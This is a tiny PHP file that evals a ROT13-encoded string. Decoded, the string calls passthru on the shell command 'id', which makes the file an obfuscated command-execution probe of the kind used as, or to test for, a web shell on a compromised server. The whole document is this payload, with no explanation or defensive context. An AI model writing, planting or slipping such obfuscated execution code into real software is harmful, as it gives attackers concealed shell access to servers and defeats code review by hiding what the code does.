<?php
eval(str_rot13('rpub CnffGueh ( "vq" );'));
